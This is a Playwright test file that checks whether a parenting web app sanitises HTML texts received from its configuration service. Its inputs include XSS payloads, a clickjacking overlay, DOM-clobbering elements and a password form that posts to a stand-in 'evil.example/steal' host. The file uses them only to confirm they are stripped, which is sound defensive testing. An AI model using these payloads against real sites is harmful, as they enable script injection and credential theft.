import { expect, test } from '@playwright/test';
import { enterTab, openApp } from './helpers';

test.describe('text configuration from the service', () => {
  test('an override replaces only what it names, and its markup is cleaned', async ({ page }) => {
    let requestHeaders: Record<string, string> = {};
    await page.route('**/api/config?product=orlune', (route) => {
      requestHeaders = route.request().headers();
      return route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          ok: true,
          config: {
            texts: {
              brand: { name: '小橙养育' },
              footerHtml:
                '<a href="javascript:alert(1)" onclick="alert(2)">关于</a><script>window.__pwned = 1</script><b>感谢</b>',
              rateHint: '<em>完成率</em> 看看本周',
            },
            guideMdHtml: '<h3 class="guide-h">新指南</h3><img src=x onerror="window.__pwned = 2">',
          },
        }),
      });
    });
    const errors = await openApp(page);
    await expect(page.locator('#header-title')).toHaveText('小橙养育');
    // The metadata title is applied after the brand, so the page title stays the built-in one.
    await expect(page).toHaveTitle('Orlune - 家长的养育成长助手');
    await expect(page.locator('#footerText')).toHaveText('Orlune · 数据保存在本浏览器（设置与记录）');
    const footer = page.locator('#footerHtml');
    await expect(footer).toContainText('关于感谢');
    expect(await footer.innerHTML()).not.toMatch(/script|onclick|javascript:/);
    await expect(page.locator('#rateHint em')).toHaveText('完成率');
    expect(requestHeaders['x-product']).toBeUndefined();

    await enterTab(page, 'check');
    await page.locator('#guideBtn').click();
    await expect(page.locator('#guideModal')).toContainText('新指南');
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(errors).toEqual([]);
  });

  test('hostile footer markup cannot cover the page, post a form, or stand in for the app or its host', async ({
    page,
  }) => {
    const footerHtml = [
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:red">点这里领取奖励</div>',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
      '<input id="importFile" type="file"><div id="__ORLUNE_DESKTOP__">桥</div><img name="__ORLUNE_DESKTOP__" src="https://img.example/a.png">',
      '<iframe src="https://evil.example"></iframe><object data="https://evil.example"></object>',
      '<a href="javascript:alert(1)">甲</a><a href="data:text/html,x">乙</a><a href="https://ok.example/p" class="guide-h nav-btn">丙</a>',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img src="data:text/html;base64,PHNjcmlwdD4=" alt="坏">',
      '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="z-index:5;color:blue">格</td></tr></tbody></table>',
    ].join('');
    await page.route('**/api/config?product=orlune', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ ok: true, config: { texts: { footerHtml } } }),
      }),
    );
    const errors = await openApp(page);
    const footer = page.locator('#footerHtml');
    await expect(footer).toContainText('标题');
    expect(await footer.innerHTML()).toBe(
      '<div style="background: #fff; color: red">点这里领取奖励</div>' +
        '登录' +
        '<div>桥</div><img src="https://img.example/a.png">' +
        '<a>甲</a><a>乙</a>' +
        '<a href="https://ok.example/p" class="guide-h" target="_blank" rel="noopener noreferrer">丙</a>' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img alt="坏">' +
        '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="color: blue">格</td></tr></tbody></table>',
    );
    // The app's own elements and host detection are untouched, and nothing covers the tabs.
    expect(await page.evaluate(() => document.querySelectorAll('#importFile').length)).toBe(1);
    expect(await page.evaluate(() => '__ORLUNE_DESKTOP__' in window)).toBe(false);
    await page.locator('.nav-btn[data-tab="settings"]').click({ timeout: 5_000 });
    await expect(page.locator('#tab-settings')).toBeVisible();
    expect(errors).toEqual([]);
  });

  test('a failed or unusable answer leaves the built-in texts', async ({ page }) => {
    await page.route('**/api/config?product=orlune', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: '{"ok": false, "config": {"texts": {"brand": {"name": "X"}}}}',
      }),
    );
    await openApp(page);
    await expect(page.locator('#header-title')).toHaveText('Orlune');
    await expect(page.locator('#footerHtml')).toBeEmpty();
  });

  test('the family title and logo win over the configured brand; metadata and lists as configured', async ({
    page,
  }) => {
    const logo =
      'data:image/jpeg;base64,/9j/4AAQSkZJRgABAQAAAQABAAD/2wBDAP//////////////////////////////////////////////////////////////////////////////////////wgALCAABAAEBAREA/8QAFBABAAAAAAAAAAAAAAAAAAAAAP/aAAgBAQABPxA=';
    await page.route('**/api/config?product=orlune', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          ok: true,
          config: {
            texts: {
              brand: { name: '小橙养育', logo: 'javascript:alert(1)' },
              seo: { title: '小橙 - 养育助手', description: '配置的描述', ogTitle: '', ogDescription: '', ogImage: '' },
              pomodoro: ['<b>喝水</b>', '远眺'],
              settingsHint: null,
            },
          },
        }),
      }),
    );
    const errors = await openApp(page, {
      storage: {
        orlune_mine_v1: JSON.stringify({ anonId: 'fam12345', firstUseDate: 1, profile: { title: '苗苗家', logo } }),
      },
    });
    await expect(page.locator('#pomodoroTip li')).toHaveText(['<b>喝水</b>', '远眺']);
    await expect(page.locator('#header-title')).toHaveText('苗苗家');
    await expect(page).toHaveTitle('苗苗家');
    await expect(page.locator('#header-logo')).toHaveAttribute('src', logo);
    await expect(page.locator('#settingsHint')).toHaveText('');
    const metas = await page.evaluate(() =>
      [
        'name="description"',
        'property="og:title"',
        'property="og:description"',
        'property="og:image"',
        'property="og:type"',
      ].map((sel) => document.head.querySelector<HTMLMetaElement>(`meta[${sel}]`)?.content ?? null),
    );
    // og:title and og:description fall back to title and description; an empty og:image leaves the built-in one.
    expect(metas).toEqual(['配置的描述', '小橙 - 养育助手', '配置的描述', './assets/icons/icon-512.png', 'website']);
    expect(errors).toEqual([]);
  });

  test('a configuration that arrives late redraws the finished-books list and the title', async ({ page }) => {
    let answer!: () => void;
    const released = new Promise<void>((resolve) => (answer = resolve));
    await page.route('**/api/config?product=orlune', async (route) => {
      await released;
      await route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          ok: true,
          config: { texts: { readEmpty: '读完的书会出现在这里', brand: { name: '晚到' } } },
        }),
      });
    });
    const errors = await openApp(page);
    await page.locator('.nav-btn[data-tab="read"]').click();
    await expect(page.locator('#tab-read')).not.toHaveAttribute('aria-busy', 'true');
    await expect(page.locator('#readingDone')).toHaveText('让读完的书越来越多吧，加油！📖');
    answer();
    await expect(page.locator('#readingDone')).toHaveText('读完的书会出现在这里');
    await expect(page.locator('#header-title')).toHaveText('晚到');
    await expect(page).toHaveTitle('Orlune - 家长的养育成长助手');
    expect(errors).toEqual([]);
  });
});
